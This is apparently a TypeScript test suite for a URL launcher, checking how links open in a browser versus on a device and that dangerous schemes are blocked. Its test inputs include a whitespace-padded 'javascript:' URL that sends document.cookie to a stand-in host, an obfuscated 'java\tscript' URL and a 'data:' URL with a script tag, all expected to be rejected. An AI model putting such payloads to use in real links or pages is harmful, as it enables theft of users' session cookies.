import { makeUrlLauncher, type LauncherPlatform } from './url_launcher';

function platform(web: boolean) {
  const calls: string[] = [];
  const fake: LauncherPlatform = {
    web,
    canOpen: async () => true,
    open: async (url) => {
      calls.push(`open ${url}`);
    },
    openInApp: async (url) => {
      calls.push(`in app ${url}`);
    },
    openTab: (url) => {
      calls.push(`tab ${url}`);
      return true;
    },
  };
  return { calls, launcher: makeUrlLauncher(fake) };
}

const script = `${' '.repeat(54)}javascript:fetch('//x.test/'+document.cookie)`;

describe('the one launcher', () => {
  it.each<[string, boolean, string[]]>([
    ['https://other.test/a', true, ['tab https://other.test/a']],
    ['https://other.test/a', false, ['open https://other.test/a']],
    ['mailto:a@b.test', true, ['open mailto:a@b.test']],
    ['whatsapp://send', false, ['open whatsapp://send']],
    // A browser has no other app to hand these to; setting the page's address would replace it.
    ['whatsapp://send', true, []],
    [script, true, []],
    [script, false, []],
    ['java\tscript:alert(1)', true, []],
    ['data:text/html,<script>x()</script>', false, []],
  ])('%j in a browser %p: %j', async (url, web, expected) => {
    const { calls, launcher } = platform(web);
    const opened = await launcher.launch(url, 'externalApplication');
    expect(calls).toEqual(expected);
    expect(opened).toBe(expected.length > 0);
    expect(await launcher.canLaunch(url)).toBe(opened);
  });

  it('opens a web address in the app only on a device', async () => {
    const device = platform(false);
    await device.launcher.launch('https://a.test', 'inAppWebView');
    const web = platform(true);
    await web.launcher.launch('https://a.test', 'inAppWebView');
    expect([device.calls, web.calls]).toEqual([['in app https://a.test'], ['tab https://a.test']]);
  });
});
